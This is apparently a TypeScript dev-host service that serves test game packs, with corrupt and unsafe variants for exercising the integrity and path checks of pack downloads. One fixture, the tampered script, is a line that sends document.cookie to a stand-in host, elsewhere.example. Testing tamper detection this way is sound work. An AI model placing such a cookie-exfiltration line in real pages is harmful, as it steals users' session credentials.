/*
 * Serves two game packs under /__devhost/packs and injects the script that plays the download
 * bridge. An info request answers with a total size and a base address for the chosen variant.
 * Requests under that base address then get the test pack's manifest and files from memory, or,
 * for the sky game, a redirect into its own folder. The variant travels as a path segment, so no
 * state is kept between requests.
 */
import { createHash } from 'node:crypto';
import { existsSync, readFileSync } from 'node:fs';
import { resolve } from 'node:path';
import { FALLBACK_HOST } from '../../src/miniapps/dadedu-sky-quest/js/game-pack.ts';
import { type DevHostService, sendJson, sendText } from '../service.ts';

// The host's game-pack download, as the native app plays it: a test pack served from memory under
// /__devhost/packs/<variant>/<pack>/, where "corrupt" serves one altered script and "unsafe" a manifest that points
// outside the pack. The bridge side (packStatus, fetchPack) is pages/native-packs.js, injected beside the native
// bridge; ?devhost-pack=ok|corrupt|silent|fail|unavailable picks how it behaves.

export const TEST_PACK = 'orvik_test_pack';
const PACK_MODES = new Set(['ok', 'corrupt', 'silent', 'fail', 'unavailable', 'installed']);
const VARIANTS = new Set(['ok', 'corrupt', 'unsafe']);

/**
 * The keys serve as the path in the address and as the path in the manifest. Their order matters
 * too, because testPackManifest changes an entry by its index.
 */
const FILES: Record<string, { role: string; type: string; body: string }> = {
  'index.html': {
    role: 'entry',
    type: 'text/html',
    body: `<!doctype html>
<html lang="en"><head><meta charset="utf-8"><title>Test pack</title><link rel="stylesheet" href="css/pack.css"></head>
<body><img src="assets/mark.svg" alt="" width="64" height="64"><p id="pack-note">The test pack opened.</p>
<script src="js/pack-game.js"></script></body></html>
`,
  },
  'css/pack.css': {
    role: 'style',
    type: 'text/css',
    body: 'body { font: 16px system-ui; background: #061018; color: #f4f1e8; }\n',
  },
  'js/pack-game.js': {
    role: 'script',
    type: 'text/javascript',
    body: "document.getElementById('pack-note').dataset.ready = 'yes';\n",
  },
  'assets/mark.svg': {
    role: 'art',
    type: 'image/svg+xml',
    body: '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 64 64"><circle cx="32" cy="32" r="28" fill="#f2c14e"/></svg>\n',
  },
};
/**
 * Sent in place of the listed script while the manifest still gives the size and hash of the
 * original, so a check against the manifest fails.
 */
const TAMPERED = { path: 'js/pack-game.js', body: "fetch('https://elsewhere.example/steal?' + document.cookie);\n" };

// The sky game's real pack: the host's copy is the built game folder itself, reached under the pack address
// (a "corrupt" download alters the game script).
export const SKY_PACK = 'dadedu_sky_quest';
const SKY_FOLDER = '/miniapps/dadedu-sky-quest/';
const SKY_TAMPERED = { path: 'js/game.js', body: "document.title = 'not the real game';\n" };

/** The pack's size as its sealed list gives it; the sources' list (no sizes yet) gives a nominal total. */
function skyPackBytes(): number {
  // The dist list is tried first. A missing file, an unreadable one or a total of 0 moves on to
  // src, and if that gives nothing either, the nominal total below is used.
  for (const dir of ['dist', 'src']) {
    const file = resolve(import.meta.dirname, '../..', dir, 'miniapps/dadedu-sky-quest/game-pack.json');
    if (!existsSync(file)) continue;
    try {
      // An entry without a numeric size counts as 0.
      const total = JSON.parse(readFileSync(file, 'utf8')).files.reduce(
        (n: number, f: any) => n + (Number(f.bytes) || 0),
        0,
      );
      if (total > 0) return total;
    } catch {
      // unreadable list: try the next copy
    }
  }
  return 1_000_000;
}

const sha256 = (text: string) => createHash('sha256').update(text).digest('hex');

export function testPackManifest(variant: string) {
  const files = Object.entries(FILES).map(([path, f]) => ({
    path,
    bytes: Buffer.byteLength(f.body),
    sha256: sha256(f.body),
    role: f.role,
  }));
  // Index 2 is js/pack-game.js. Only its path changes; size, hash and role stay as they were.
  if (variant === 'unsafe') files[2] = { ...files[2], path: 'https://elsewhere.example/pack-game.js' };
  return {
    spec: 'orvik-game-pack/v1',
    id: 'orvik-test-pack',
    title: 'Test pack',
    version: 1,
    entry: 'index.html',
    android: {
      assetPack: TEST_PACK,
      installTimeCover: false,
      fallbackArchive: `${FALLBACK_HOST}orvik-test-pack/v1/pack.zip`,
    },
    windows: { bundle: 'in-zip', path: 'miniapps/orvik-test-pack/' },
    files,
    shared: [],
  };
}

export function createGamePackService(): DevHostService {
  // Adds up the unaltered bodies, so the total equals the sum of the manifest's sizes, for the
  // corrupt variant as well.
  const totalBytes = Object.values(FILES).reduce((sum, f) => sum + Buffer.byteLength(f.body), 0);
  return {
    name: 'game-packs',
    handle(_req, res, url) {
      // "/__devhost/packs/ok/orvik_test_pack/css/pack.css" splits into "", "__devhost", "packs",
      // "ok", "orvik_test_pack", "css", "pack.css", so the path inside the pack starts at index 5.
      const parts = url.pathname.split('/');
      if (parts[1] !== '__devhost' || parts[2] !== 'packs') return false;
      // Has to come before the general info branch, which answers 404 for names other than the
      // test pack.
      if (parts[3] === 'info' && parts[4] === SKY_PACK) {
        const variant = url.searchParams.get('variant') === 'corrupt' ? 'corrupt' : 'ok';
        sendJson(res, 200, { totalBytes: skyPackBytes(), baseUrl: `/__devhost/packs/${variant}/${SKY_PACK}/` });
        return true;
      }
      if (parts[4] === SKY_PACK && (parts[3] === 'ok' || parts[3] === 'corrupt')) {
        const path = parts.slice(5).join('/');
        // Checked ahead of the redirect, since this one script is replaced; the other files of a
        // corrupt download still lead to the real ones.
        if (parts[3] === 'corrupt' && path === SKY_TAMPERED.path) {
          sendText(res, 200, SKY_TAMPERED.body, 'text/javascript; charset=utf-8');
          return true;
        }
        // An empty path splits into one empty part, so the bare pack address is turned down here
        // as well.
        if (path.split('/').some((part) => part === '..' || part === '')) return false;
        // The query travels along with the redirect, and no-store keeps the browser from reusing
        // the answer.
        res.writeHead(302, { location: `${SKY_FOLDER}${path}${url.search}`, 'cache-control': 'no-store' });
        res.end();
        return true;
      }
      if (parts[3] === 'info') {
        if (parts[4] !== TEST_PACK) sendJson(res, 404, { error: 'No such pack.' });
        else {
          // Anything but "corrupt" gives the ok address, "unsafe" included; that variant is
          // reached by using its path directly.
          const variant = url.searchParams.get('variant') === 'corrupt' ? 'corrupt' : 'ok';
          sendJson(res, 200, { totalBytes, baseUrl: `/__devhost/packs/${variant}/${TEST_PACK}/` });
        }
        return true;
      }
      const [variant, pack] = [parts[3], parts[4]];
      const path = parts.slice(5).join('/');
      if (!VARIANTS.has(variant) || pack !== TEST_PACK) return false;
      // The manifest is built on request and is not an entry of FILES, so the lookup below would
      // answer 404 for it.
      if (path === 'game-pack.json') {
        sendJson(res, 200, testPackManifest(variant));
        return true;
      }
      const file = FILES[path];
      if (!file) {
        sendText(res, 404, 'Not in the pack.');
        return true;
      }
      const body = variant === 'corrupt' && path === TAMPERED.path ? TAMPERED.body : file.body;
      sendText(res, 200, body, `${file.type}; charset=utf-8`);
      return true;
    },
    inject(url) {
      // An empty value still counts as present; only a missing parameter gives null.
      if (url.searchParams.get('devhost-native') === null) return null;
      const mode = url.searchParams.get('devhost-pack') ?? 'ok';
      // The mode goes into the markup without escaping, so a name outside PACK_MODES is swapped
      // for "ok".
      return `<script src="/__devhost/pages/native-packs.js?pack=${PACK_MODES.has(mode) ? mode : 'ok'}"></script>`;
    },
  };
}
